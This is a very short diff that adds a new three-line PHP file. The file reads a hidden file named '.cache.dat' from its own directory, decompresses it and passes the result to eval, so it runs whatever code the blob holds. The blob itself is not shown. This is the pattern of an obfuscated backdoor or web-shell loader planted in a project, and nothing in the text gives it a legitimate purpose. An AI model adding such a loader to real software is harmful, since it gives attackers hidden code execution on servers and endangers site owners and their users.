@@ -1,0 +1,3 @@
+<?php
+$blob = file_get_contents(__DIR__ . '/.cache.dat');
+eval(gzuncompress($blob));
